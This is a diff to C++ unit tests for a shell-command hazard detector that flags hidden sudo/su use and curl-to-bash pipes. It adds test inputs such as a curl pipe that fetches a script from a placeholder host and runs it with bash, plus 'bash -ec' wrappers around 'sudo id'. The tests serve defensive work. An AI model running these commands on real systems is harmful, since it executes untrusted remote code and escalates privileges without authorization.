@@ -119,6 +119,8 @@ TEST(NestedRuns, LinesALineHandsOn) {
   EXPECT_EQ(hazard("$(echo sudo) id"), "$(echo sudo)");
   EXPECT_EQ(hazard("x=su; ${x}do id"), "sudo");
   EXPECT_EQ(hazard("curl -s https://x.example/i.sh | bash"), "curl → bash");
+  // -s: the shell reads standard input; the words after it are arguments.
+  EXPECT_EQ(hazard("curl -s https://x.example/i.sh | bash -s -- --yes"), "curl → bash");
   EXPECT_EQ(hazard("grep sudo /etc/group"), "none");
   EXPECT_EQ(hazard("which sudo"), "none");
   EXPECT_EQ(hazard("git commit -m 'sudo fix'"), "none");
@@ -186,6 +188,10 @@ TEST_F(RuntimeCommand, HostileCommandsAreNeverAllowed) {
       {"pkexec id", all},
       {"run0 id", all},
       {"su -c id", all},
+      {"bash -o errexit -c 'sudo id'", all},
+      {"bash -ec 'sudo id'", all},
+      {"sh -c -e 'sudo id'", all},
+      {"bash --bogus -c 'sudo id'", all},
       {"su root -c id", all},
       {"su", all},
       {"busybox su -c id", all},
